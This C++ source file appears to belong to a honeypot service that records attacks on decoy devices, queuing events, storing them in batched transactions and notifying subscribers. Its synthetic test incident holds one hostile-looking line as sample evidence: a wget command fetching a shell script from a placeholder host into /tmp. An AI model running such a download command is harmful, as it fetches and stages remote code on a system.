// The event path: every report of a decoy becomes an event, queued without waiting and stored
// by one collector, which takes what the queue holds into one transaction; change topics go out
// to the open event streams.
#include "core/config/helpers.h"
#include "core/network/network.h"
#include "core/service/service.h"
#include "core/store/alerting.h"

namespace core {

void Service::Emit(Event event) {
  std::shared_lock emit_lock(emit_mu_);
  if (closing_) return;
  if (event.at.IsZero()) event.at = Now();
  const auto cfg = Config();
  static const Module kNone{};
  const Module* decoy = &kNone;
  for (const Module& m : cfg->modules) {
    if (m.id == event.moduleId) {
      decoy = &m;
      break;
    }
  }
  const bool retain = decoy->secretCapture == "redact" || decoy->secretCapture == "retain"
                          ? decoy->secretCapture == "retain"
                          : cfg->secretCapture == "retain";
  event = ClassifyEvent(std::move(event), *decoy);
  event = store_.PrepareSecrets(retain, std::move(event));
  if (!events_.TryPush(std::move(event))) dropped_.fetch_add(1);
}

void Service::Collect() {
  // What the queue holds is stored in one transaction, event by event in queue order, so that
  // the store keeps up with a burst.
  constexpr size_t kBatch = 1024;
  std::vector<Event> batch;
  while (events_.PopAll(batch, kBatch)) {
    const auto cfg = Config();
    const std::string current = InventoryNetwork(*cfg);
    std::vector<SourceSeen> sources;
    for (Event& event : batch) {
      if (event.networkId.empty()) event.networkId = current;
      if (event.networkId == current) NoteSourceDevice(event, sources);
    }
    // The sources' device records are written in the events' transaction: one commit a batch.
    bool stored = false;
    for (auto& recorded : store_.RecordAll(std::move(batch), cfg->alertThreshold,
                                           [&](Transaction& tx) { return NoteSources(tx, sources); })) {
      if (!recorded) {
        dropped_.fetch_add(1);
        continue;
      }
      stored = true;
      if (recorded->notify) QueueNotifications(store_, *cfg, recorded->incident);
    }
    batch.clear();
    // One topic for the batch: the streams' readers reload what changed.
    if (stored) Broadcast("event");
  }
}

void Service::Broadcast(const std::string& topic) {
  std::lock_guard lock(sub_mu_);
  for (const auto& ch : subscribers_) (void)ch->try_send(boost::system::error_code(), topic);
}

std::shared_ptr<TopicChannel> Service::Subscribe(boost::asio::any_io_executor ex) {
  auto ch = std::make_shared<TopicChannel>(ex, 8);
  std::lock_guard lock(sub_mu_);
  subscribers_.insert(ch);
  return ch;
}

void Service::Unsubscribe(const std::shared_ptr<TopicChannel>& ch) {
  std::lock_guard lock(sub_mu_);
  subscribers_.erase(ch);
}

void Service::TestIncident() {
  struct Sample {
    const char *kind, *summary, *evidence, *severity;
  } samples[] = {
      {"authentication", "Sample: an unknown device tried to sign in to the camera", "username=admin password=[redacted]",
       "medium"},
      {"command", "Sample: the device attempted a download in a simulated shell",
       "wget http://downloads.example.invalid/update.sh -O /tmp/update.sh - recorded only, never downloaded", "high"},
  };
  for (const Sample& s : samples) {
    Event e;
    e.kind = s.kind;
    e.summary = s.summary;
    e.evidence = s.evidence;
    e.severity = s.severity;
    e.sourceIp = "192.0.2.24";
    e.moduleId = "reolink";
    e.synthetic = true;
    e.sessionId = "sample";
    Emit(std::move(e));
  }
}

}  // namespace core
